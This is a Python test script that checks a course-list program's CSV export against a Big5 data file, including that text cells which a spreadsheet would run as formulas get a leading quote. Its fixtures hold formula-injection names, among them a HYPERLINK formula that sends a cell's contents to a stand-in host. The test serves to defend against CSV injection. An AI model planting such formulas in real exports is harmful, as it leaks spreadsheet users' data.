#!/usr/bin/env python3
"""The export as another program reads it: Python's csv module reads `courses --export` as a
spreadsheet's "CSV UTF-8" (utf-8-sig: after a byte order mark), and its rows must equal the
records as this script reads them from the data file on its own (Big5 decoded by Python's
cp950 codec), with a ' before each text that a spreadsheet would run as a formula. The sample,
a list of awkward names, and one of names that look like formulas.

    export_csv.py PROGRAM SAMPLE
"""
import csv
import io
import os
import shutil
import subprocess
import sys
import tempfile

AWKWARD = ('S\n1\n"甲", 乙學院\n1\n功課, "一"學系\n2\n許功\n 空白 \n2\n'
           '功課, 一\nC"1,\n93\n-1\n許功\n無人\nC2\n94\n2\n不在\n0\n')
FORMULAS = ('S\n1\n=學院\n0\n1\n@研究所\n3\n-老師\n+老師\n\t=老師\n2\n'
            '=HYPERLINK("http://x/?d="&A2,"按")\n-C1\n-93\n-2\n-老師\n'
            '\r+課\n@C2\n94\n2\n\t=老師\n0\n')
# A name that begins with the guard itself, beside the formula it would pass for.
QUOTED = ('S\n1\nC\n1\nD\n0\n2\n=HYPERLINK("x")\nK1\n1\n1\nT\n'
          '\'=HYPERLINK("x")\nK2\n1\n1\nT\n0\n')


def shown(text):
    """A text cell as the export writes it: behind a ' where it would start a formula, or where
    it starts with a ' itself, so that dropping one leading ' gives every name back."""
    return "'" + text if text[:1] in ('=', '+', '-', '@', '\t', '\r', "'") else text


def read_list(data):
    """The colleges of a data file: [(name, [(kind, unit, teachers, courses)])]."""
    lines = iter(data.decode('cp950').split('\n'))

    def text():
        return next(lines).rstrip('\r')

    def number():
        line = next(lines)
        while not line.strip():
            line = next(lines)
        return int(line.split()[0])

    def unit(kind):
        name = text()
        teachers = [text() for _ in range(number())]
        courses = [(text(), text(), number(), number(), text()) for _ in range(number())]
        return (kind, name, teachers, courses)

    text()  # the school's name
    colleges = []
    for _ in range(number()):
        name = text()
        units = [unit('學系') for _ in range(number())]
        units += [unit('研究所') for _ in range(number())]
        colleges.append((name, units))
    return colleges


def expected_rows(colleges):
    # Each course goes to the first teacher of its teacher's name in the whole list.
    registry = [(c, u, t) for c, (_, units) in enumerate(colleges)
                for u, (_, _, teachers, _) in enumerate(units) for t in teachers]
    first = {}
    for index, (_, _, name) in enumerate(registry):
        first.setdefault(name, index)
    linked = [0] * len(registry)
    courses = [['學院', '系所類別', '系所', '課程名稱', '課號', '年度', '學期', '授課教師',
                '授課教師在列']]
    for college, units in colleges:
        for kind, unit, _, unit_courses in units:
            for name, code, year, semester, teacher in unit_courses:
                if teacher in first:
                    linked[first[teacher]] += 1
                courses.append([shown(college), kind, shown(unit), shown(name), shown(code),
                                str(year), str(semester), shown(teacher),
                                '是' if teacher in first else '否'])
    teachers = [['學院', '系所類別', '系所', '教師', '授課數']]
    index = 0
    for college, units in colleges:
        for kind, unit, unit_teachers, _ in units:
            for teacher in unit_teachers:
                teachers.append([shown(college), kind, shown(unit), shown(teacher),
                                 str(linked[index])])
                index += 1
    return courses, teachers


def exported(program, folder, what):
    out = subprocess.run([program, '--export', what], cwd=folder, stdout=subprocess.PIPE,
                         stdin=subprocess.DEVNULL, check=True).stdout
    if not out.startswith(b'\xef\xbb\xbf'):
        print('FAIL: --export %s does not begin with a byte order mark' % what)
        sys.exit(1)
    return list(csv.reader(io.StringIO(out.decode('utf-8-sig'), newline='')))


def main():
    program, sample = os.path.realpath(sys.argv[1]), sys.argv[2]
    with open(sample, 'rb') as f:
        lists = {'the sample': f.read(), 'awkward names': AWKWARD.encode('cp950'),
                 'names like formulas': FORMULAS.encode('cp950'),
                 'a name that begins with the guard': QUOTED.encode('cp950')}
    for title, data in lists.items():
        with tempfile.TemporaryDirectory() as folder:
            with open(os.path.join(folder, 'vemo2.txt'), 'wb') as f:
                f.write(data)
            courses, teachers = expected_rows(read_list(data))
            for what, rows in (('courses', courses), ('teachers', teachers)):
                got = exported(program, folder, what)
                if got != rows:
                    print('FAIL: %s, --export %s:' % (title, what))
                    for want, have in zip(rows + [None] * len(got), got + [None] * len(rows)):
                        if want != have:
                            print('  expected %s\n  exported %s' % (want, have))
                            break
                    return 1
            # One rule gives every name back: drop one leading '.
            plain = [[c[1:] if c[:1] == "'" else c for c in row] for row in courses[1:]]
            names = [row[3] for row in plain]
            if len(set(names)) != len(names) and title != 'the sample':
                print('FAIL: %s: two names export as one cell' % title)
                return 1
            print('export: %s read back by csv: %d courses, %d teachers' %
                  (title, len(courses) - 1, len(teachers) - 1))
    return 0


if __name__ == '__main__':
    sys.exit(main())
